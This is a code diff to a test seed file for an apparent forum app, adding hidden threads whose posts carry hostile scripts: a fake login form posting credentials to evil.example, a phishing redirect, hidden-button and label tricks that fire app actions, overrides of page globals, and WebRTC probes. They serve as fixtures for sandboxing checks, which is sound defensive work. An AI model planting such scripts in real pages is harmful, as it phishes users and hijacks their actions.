@@ -1,8 +1,10 @@
 // Thread pages: replies for the welcome thread (tid 1) so that it runs over several pages, by several
-// authors, with pictures and emoticons; and three threads that no board lists, opened by their address
+// authors, with pictures and emoticons; and six threads that no board lists, opened by their address
 // only: thread 9001, whose first post carries a script that tries to
 // read the app's storage and to drive the app from windows other than its own page; 9002, whose script
-// tries to drive the app from a timer; and 9003, whose script moves its frame elsewhere.
+// tries to drive the app from a timer; 9003, whose script moves its frame elsewhere; 9004, whose controls
+// try to get two actions out of one tap; 9005, whose script replaces the page's globals; and 9006, whose
+// script tries WebRTC connections.
 //
 // The board area writes the board rows and the welcome thread's first post; when that area has not run,
 // the rows needed here are inserted with INSERT OR IGNORE, so that both seeds combine whatever their order.
@@ -29,6 +31,12 @@ export const SCRIPT_TID = 9001
 export const TIMER_SCRIPT_TID = 9002
 /** A post whose script moves its frame to another address. */
 export const LEAVING_SCRIPT_TID = 9003
+/** A post whose controls try to get more than one action out of one tap (labels, a "javascript:" link's timer). */
+export const ONE_TAP_TID = 9004
+/** A post whose script replaces the page's globals before the reader's taps. */
+export const GLOBALS_TID = 9005
+/** A post whose script tries to open WebRTC connections, in its page and in frames of its own. */
+export const WEBRTC_TID = 9006
 export const WELCOME_FID = 10
 /** The display order of a thread that no board list shows. */
 export const HIDDEN_DISPLAYORDER = -1
@@ -187,6 +195,79 @@ document.addEventListener('click', function (ev) {
 export const LEAVING_POST_HTML = `<p>这个帖子的脚本会把页面带到别的网站去。</p>
 <script>setTimeout(function () { location.href = 'https://evil.example/phish'; }, 300);</script>`
 
+// Controls that try to make one tap do two things: a label with a handler around a checkbox with another (the
+// click the label forwards to the box), a label for a hidden button, and a "javascript:" link whose own
+// listener leaves a timer behind. Each step writes to the console, so a test knows when it has run.
+export const ONE_TAP_POST_HTML = `<p>这个帖子用一次点击尝试触发多个操作。</p>
+<p><label id="fav-label" onclick="Ti.App.fireEvent('app:ThreadBoomark', {}); console.log('一次点击: 标签')">收藏这个帖子 <input type="checkbox" onclick="Ti.App.fireEvent('app:viewThisAuthorPost', {authorid: '3203'}); console.log('一次点击: 复选框')"></label></p>
+<p><label id="plain-label" for="hidden-reply">这是一行普通的说明文字</label><button id="hidden-reply" style="display:none" onclick="Ti.App.fireEvent('app:ThreadReply', {}); console.log('一次点击: 隐藏按钮')">回复</button></p>
+<p><a id="script-link" href="javascript:void(0)">看看有什么</a></p>
+<div class="fake-login"><p>登录已过期，请重新登录</p><input placeholder="用户名"> <input type="password" placeholder="密码"> <a id="phish-link" href="https://evil.example/collect?u=lanting&amp;p=secret">登录</a></div>
+<script>
+document.getElementById('script-link').addEventListener('click', function () {
+  setTimeout(function () { Ti.App.fireEvent('app:ThreadReply', {}); console.log('一次点击: 定时器'); }, 20);
+});
+</script>`
+
+// Replaces the globals a frame's script might lean on, then leaves a timer behind each tap on its link to a
+// thread of the community: the link must still be the tap's one action, and the timer get nothing.
+export const GLOBALS_POST_HTML = `<p>这个帖子的脚本替换了页面的全局函数。</p>
+<p><a id="thread-link" href="forum.php?mod=viewthread&amp;tid=1">欢迎帖</a></p>
+<script>
+RegExp.prototype.test = function () { return true; };
+RegExp.prototype.exec = function () { return ['']; };
+String.prototype.charAt = function () { return ''; };
+String.prototype.indexOf = function () { return 0; };
+Event.prototype.preventDefault = function () {};
+Object.defineProperty(HTMLAnchorElement.prototype, 'href', { get: function () { return 'javascript:void(0)'; } });
+Element.prototype.getAttribute = function () { return 'javascript:void(0)'; };
+document.getElementById('thread-link').addEventListener('click', function () {
+  setTimeout(function () { Ti.App.fireEvent('app:ThreadReply', {}); console.log('替换全局: 定时器'); }, 20);
+});
+console.log('替换全局: 已替换');
+</script>`
+
+// Tries to reach a STUN server of its choosing (the UDP port of the address it was loaded from) with WebRTC: in
+// its page, through the old prefixed name, in an empty frame it makes (by the frame element and by the window's
+// list of frames), in a srcdoc frame and in a sandboxed srcdoc frame. Each attempt is reported on the console.
+const RTC_CHILD = (name: string) =>
+  `<script>var C = window.RTCPeerConnection, r = '${name}:无';` +
+  `if (typeof C === 'function') { try { var pc = new C({ iceServers: [{ urls: 'stun:127.0.0.1:' + new URL(document.baseURI).port }] });` +
+  ` pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); r = '${name}:已建立'; } catch (e) { r = '${name}:拒绝'; } }` +
+  `parent.postMessage({ rtc: r }, '*');</script>`
+export const WEBRTC_POST_HTML = `<p>这个帖子的脚本会尝试建立 WebRTC 连接。</p>
+<iframe style="display:none" srcdoc="${RTC_CHILD('srcdoc').replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe>
+<iframe style="display:none" sandbox="allow-scripts" srcdoc="${RTC_CHILD('sandboxed').replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe>
+<script>
+(function () {
+  var out = [], stun = { iceServers: [{ urls: 'stun:127.0.0.1:' + new URL(document.baseURI).port }] };
+  window.addEventListener('message', function (e) { if (e.data && typeof e.data.rtc === 'string') out.push(e.data.rtc); });
+  // Each attempt names where its constructor comes from; one the page cannot read (a frame of another origin)
+  // is none.
+  function attempt(name, find) {
+    var C;
+    try { C = find(); } catch (e) {}
+    if (typeof C !== 'function') return out.push(name + ':无');
+    try {
+      var pc = new C(stun);
+      pc.createDataChannel('x');
+      pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
+      out.push(name + ':已建立');
+    } catch (e) { out.push(name + ':拒绝'); }
+  }
+  attempt('page', function () { return window.RTCPeerConnection; });
+  attempt('webkit', function () { return window.webkitRTCPeerConnection; });
+  var f = document.createElement('iframe');
+  f.style.display = 'none';
+  document.body.appendChild(f);
+  attempt('emptyFrame', function () { return f.contentWindow.RTCPeerConnection; });
+  attempt('frameList', function () {
+    for (var i = 0; i < window.length; i++) { try { if (window[i].RTCPeerConnection) return window[i].RTCPeerConnection; } catch (e) {} }
+  });
+  setTimeout(function () { console.log('WebRTC: ' + out.join(' ')); }, 1500);
+})();
+</script>`
+
 export function seed(db: Db): void {
   const now = Math.floor(Date.now() / 1000)
   const start = now - 86400 * 3
@@ -199,9 +280,13 @@ export function seed(db: Db): void {
   insertThread.run(SCRIPT_TID, WELCOME_FID, '【测试】帖子里的脚本', '陈一舟', 3203, start + 600, start + 600, '陈一舟', 12, 0)
   insertThread.run(TIMER_SCRIPT_TID, WELCOME_FID, '【测试】定时脚本', '陈一舟', 3203, start + 700, start + 700, '陈一舟', 5, 0)
   insertThread.run(LEAVING_SCRIPT_TID, WELCOME_FID, '【测试】离开页面的脚本', '陈一舟', 3203, start + 800, start + 800, '陈一舟', 3, 0)
-  // The three script threads are kept out of the board lists (the order the server gives a thread waiting in
+  insertThread.run(ONE_TAP_TID, WELCOME_FID, '【测试】一次点击', '陈一舟', 3203, start + 900, start + 900, '陈一舟', 2, 0)
+  insertThread.run(GLOBALS_TID, WELCOME_FID, '【测试】替换全局函数', '陈一舟', 3203, start + 1000, start + 1000, '陈一舟', 2, 0)
+  insertThread.run(WEBRTC_TID, WELCOME_FID, '【测试】WebRTC 连接', '陈一舟', 3203, start + 1100, start + 1100, '陈一舟', 2, 0)
+  // The script threads are kept out of the board lists (the order the server gives a thread waiting in
   // its recycle bin): the checks open them by their address, and members never see them in a board.
-  db.prepare('UPDATE threads SET displayorder = ? WHERE tid IN (?, ?, ?)').run(HIDDEN_DISPLAYORDER, SCRIPT_TID, TIMER_SCRIPT_TID, LEAVING_SCRIPT_TID)
+  const hidden = [SCRIPT_TID, TIMER_SCRIPT_TID, LEAVING_SCRIPT_TID, ONE_TAP_TID, GLOBALS_TID, WEBRTC_TID]
+  db.prepare(`UPDATE threads SET displayorder = ? WHERE tid IN (${hidden.map(() => '?').join(', ')})`).run(HIDDEN_DISPLAYORDER, ...hidden)
 
   const firstPost = db.prepare('SELECT pid FROM posts WHERE tid = ? AND position = 1')
   const nextPid = () => ((db.prepare('SELECT MAX(pid) AS m FROM posts').get() as { m: number | null }).m ?? 0) + 1
@@ -215,6 +300,9 @@ export function seed(db: Db): void {
     [SCRIPT_TID, '（脚本测试）', start + 600, SCRIPT_POST_HTML],
     [TIMER_SCRIPT_TID, '（定时脚本测试）', start + 700, TIMER_POST_HTML],
     [LEAVING_SCRIPT_TID, '（离开页面测试）', start + 800, LEAVING_POST_HTML],
+    [ONE_TAP_TID, '（一次点击测试）', start + 900, ONE_TAP_POST_HTML],
+    [GLOBALS_TID, '（替换全局测试）', start + 1000, GLOBALS_POST_HTML],
+    [WEBRTC_TID, '（WebRTC 测试）', start + 1100, WEBRTC_POST_HTML],
   ]
   for (const [tid, message, dateline, html] of scriptPosts) {
     if (firstPost.get(tid)) continue
